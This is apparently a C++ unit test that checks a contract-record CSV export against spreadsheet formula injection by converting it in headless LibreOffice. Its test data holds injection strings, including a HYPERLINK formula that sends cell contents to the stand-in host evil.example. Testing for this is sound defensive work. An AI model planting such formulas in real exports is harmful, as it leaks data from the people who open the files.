#include "csv/CsvExchange.h"
#include "model/ContractRecord.h"
#include "support/TempFolder.h"

#include <QProcess>
#include <QStandardPaths>

#include <gtest/gtest.h>

using namespace Qt::StringLiterals;

namespace {

// The cells of the first sheet after LibreOffice read `csv` and saved it as .xlsx.
QByteArray sheetAfterLibreOffice(const TempFolder& folder, const QByteArray& csv) {
    const QString office = QStandardPaths::findExecutable(u"soffice"_s);
    EXPECT_FALSE(office.isEmpty()) << "LibreOffice (libreoffice-calc-nogui) is missing";
    const QString input = folder.writeFile(u"export.csv"_s, csv);
    QProcess convert;
    convert.start(office,
                  {u"--headless"_s, u"-env:UserInstallation=file://"_s + folder.path(u"profil"_s),
                   u"--infilter=CSV:59,34,76,1"_s, u"--convert-to"_s, u"xlsx"_s, u"--outdir"_s,
                   folder.path(), input});
    EXPECT_TRUE(convert.waitForFinished(120000));
    QProcess unzip;
    unzip.start(u"unzip"_s,
                {u"-p"_s, folder.path(u"export.xlsx"_s), u"xl/worksheets/sheet1.xml"_s});
    EXPECT_TRUE(unzip.waitForFinished(30000));
    return unzip.readAllStandardOutput();
}

// A company or a number typed to attack whoever opens the export becomes no live formula in a
// real spreadsheet program; the same cells unguarded do (the check can see a formula).
TEST(SpreadsheetFormulas, TheExportHoldsNoFormulaForLibreOffice) {
    const QStringList hostile{
        u"=1+1"_s,      u"=HYPERLINK(\"http://evil.example/?x=\"&A1;\"klick\")"_s,
        u"@SUM(1;2)"_s, u"+1-1"_s,
        u"-2-3"_s,      u"-1/2"_s,
        u"'=1+1"_s};
    QStringList lines;
    QByteArray unguarded = "\xEF\xBB\xBFUnternehmen;Vertragsart\r\n";
    for (const QString& cell : hostile) {
        ContractRecord record;
        record[ContractField::Company] = u"Firma"_s;
        record[ContractField::ContractType] = cell;
        record[ContractField::Phone] = u"+49 30 123456"_s;
        lines.append(record.toLine());
        unguarded += "Firma;\"" + cell.toUtf8().replace("\"", "\"\"") + "\"\r\n";
    }

    TempFolder control;
    EXPECT_TRUE(sheetAfterLibreOffice(control, unguarded).contains("<f")) << "no formula seen";

    TempFolder folder;
    const QByteArray sheet =
        sheetAfterLibreOffice(folder, CsvExchange::exportContracts(LineStore::fromLines(lines)));
    ASSERT_TRUE(sheet.contains("<sheetData>")) << sheet.left(500).toStdString();
    EXPECT_FALSE(sheet.contains("<f")) << sheet.toStdString();
}

} // namespace
